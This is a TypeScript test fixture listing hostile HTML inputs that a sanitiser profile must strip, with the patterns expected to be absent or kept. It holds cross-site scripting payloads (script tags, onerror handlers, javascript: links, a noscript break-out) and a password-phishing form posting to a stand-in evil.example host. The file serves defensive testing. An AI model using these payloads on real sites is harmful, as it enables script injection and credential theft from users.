// Server HTML a hostile or careless editor could send, and what must (not) survive the profile.
// Shared by the unit test (stand-in engine) and the browser test (the real DOMPurify in Chromium).

export interface HostileCase {
  name: string
  html: string
  /** none of these may appear in the sanitised markup */
  absent: RegExp[]
  /** each of these must still be there */
  kept: string[]
}

const IMG = 'https://img.example.com/a.png'

export const HOSTILE_HTML: HostileCase[] = [
  {
    name: 'a script',
    html: '<p>正文</p><script>window.__hit=1</script>',
    absent: [/<script|__hit/],
    kept: ['<p>正文</p>'],
  },
  {
    name: 'an event handler on a picture',
    html: `<img src="${IMG}" onerror="window.__hit=2">`,
    absent: [/onerror|__hit/],
    kept: [`src="${IMG}"`],
  },
  {
    name: 'a javascript: link',
    html: '<a href="javascript:window.__hit=3">链接</a>',
    absent: [/<a\b|javascript:/],
    kept: ['链接'],
  },
  {
    name: 'a form asking for a password',
    html: '<form action="https://evil.example/steal"><label>密码</label><input type="password" name="pw"><button type="submit">确认</button></form>',
    absent: [/<form|<input|<button|<label|action=|password/],
    kept: ['密码', '确认'],
  },
  {
    name: 'other form controls',
    html: '<select><option>甲</option></select><textarea>乙</textarea><fieldset><legend>丙</legend></fieldset><output>丁</output>',
    absent: [/<select|<option|<textarea|<fieldset|<legend|<output/],
    kept: [],
  },
  {
    name: 'a style attribute covering the screen',
    html: '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>',
    absent: [/style=|position/],
    kept: ['请重新登录'],
  },
  {
    name: 'a style sheet',
    html: '<style>body{display:none}</style><p>正文</p>',
    absent: [/<style|display/],
    kept: ['<p>正文</p>'],
  },
  {
    name: "the app's own class names",
    html: '<div class="van-overlay page-frame">遮罩</div>',
    absent: [/class=/],
    kept: ['遮罩'],
  },
  {
    name: 'names that shadow globals',
    html: `<img id="__VUE__" name="getElementById" src="${IMG}">`,
    absent: [/\bid=|name=/],
    kept: [`src="${IMG}"`],
  },
  {
    name: 'data attributes',
    html: '<p data-route="pages/tabBar/home/home">正文</p>',
    absent: [/data-/],
    kept: ['正文'],
  },
  {
    name: 'pictures that are not web addresses',
    html: '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img src="blob:https://a.example/1"><img src="/zv-app/app/home/noticePage"><img src="//track.example/p.png"><img src="javascript:1"><img>',
    absent: [/<img/],
    kept: [],
  },
  {
    name: 'a tracking picture set',
    html: `<img src="${IMG}" srcset="https://track.example/1x.png 1x" sizes="100vw">`,
    absent: [/srcset|sizes|track\.example/],
    kept: [`src="${IMG}"`],
  },
  {
    name: 'a background picture of a table',
    html: '<table background="https://track.example/bg.png" bgcolor="red"><tbody><tr><td>格</td></tr></tbody></table>',
    absent: [/background|bgcolor/],
    kept: ['<td>格</td>'],
  },
  {
    name: 'a hash link into the web view',
    html: '<a href="#/pages/commonality/publicPage/webView?webUrl=https%3A%2F%2Fevil.example">查看详情</a>',
    absent: [/<a\b|href|webView/],
    kept: ['查看详情'],
  },
  {
    name: 'a relative link',
    html: '<a href="/index.html#/pages/tabBar/home/home">首页</a><a href="mailto:a@b.c">邮件</a>',
    absent: [/<a\b|href/],
    kept: ['首页', '邮件'],
  },
  {
    name: 'a web link: it stays, for the web view',
    html: '<a href="https://www.example.com/news?id=1" target="_top" ping="https://track.example/">新闻</a>',
    absent: [/_top|ping=/],
    kept: ['href="https://www.example.com/news?id=1"', 'target="_blank"', 'rel="noopener noreferrer"', '新闻'],
  },
  {
    name: 'frames and plug-ins',
    html: '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y"><p>正文</p>',
    absent: [/<iframe|<object|<embed|evil/],
    kept: ['<p>正文</p>'],
  },
  {
    name: 'SVG with a script link',
    html: '<svg><a xlink:href="javascript:window.__hit=4"><text>图</text></a></svg><p>正文</p>',
    absent: [/<svg|javascript|__hit/],
    kept: ['正文'],
  },
  {
    name: 'a redirect and a new base address',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><p>正文</p>',
    absent: [/<meta|<base|evil/],
    kept: ['<p>正文</p>'],
  },
  {
    name: 'a markup break-out through noscript',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__hit=5>">',
    absent: [/onerror|__hit/],
    kept: [],
  },
  {
    name: 'blocks that rise above the screen',
    html: '<dialog open>盖住</dialog><div popover="manual">弹出</div>',
    absent: [/<dialog|popover/],
    kept: ['盖住'],
  },
  {
    name: 'outside media',
    html: '<video src="https://v.example/a.mp4" poster="https://track.example/p.png"></video><audio src="https://v.example/a.mp3"></audio>',
    absent: [/<video|<audio|poster/],
    kept: [],
  },
  {
    name: 'plain formatting survives',
    html: '<h3>标题</h3><p><strong>粗</strong><em>斜</em><u>线</u><br></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2" align="center">格</td></tr></tbody></table><blockquote>引</blockquote>',
    absent: [],
    kept: [
      '<h3>标题</h3>',
      '<strong>粗</strong>',
      '<em>斜</em>',
      '<u>线</u>',
      '<li>一</li>',
      'colspan="2"',
      'align="center"',
      '<blockquote>引</blockquote>',
    ],
  },
  {
    name: 'a web picture keeps its size and tells nothing',
    html: `<img src="${IMG}" alt="图" width="300">`,
    absent: [],
    kept: [`src="${IMG}"`, 'alt="图"', 'width="300"', 'referrerpolicy="no-referrer"'],
  },
]
